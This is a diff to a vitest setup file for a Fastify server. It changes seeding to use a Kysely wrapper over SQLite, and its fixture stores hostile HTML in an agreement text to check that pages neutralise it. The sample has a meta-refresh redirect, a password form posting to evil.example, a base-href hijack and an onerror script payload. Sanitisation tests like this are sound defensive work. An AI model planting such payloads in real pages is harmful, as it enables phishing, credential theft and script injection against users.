@@ -6,6 +6,7 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { FastifyInstance } from 'fastify';
 import { buildServer } from '../server';
 import { openDb } from '../db';
+import { kyselyOverSqlite } from '../db/kdb';
 import { testConfig } from './config';
 import { seedTexts } from '../db/seed';
 
@@ -24,7 +25,7 @@ beforeAll(async () => {
   mkdirSync(join(dir, '.vite'));
   writeFileSync(join(dir, '.vite', 'manifest.json'), '{"src/main.ts":{}}');
   const db = openDb(':memory:');
-  seedTexts(db);
+  await seedTexts(kyselyOverSqlite(db));
   // an operator's text with what a page must never do
   db.prepare("UPDATE texts SET content = ? WHERE kind = 'agreement' AND type = 2").run(
     '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>第一条</p><form action="https://evil.example"><input name="pwd"></form><base href="https://evil.example/"><img src=x onerror=alert(1)>',
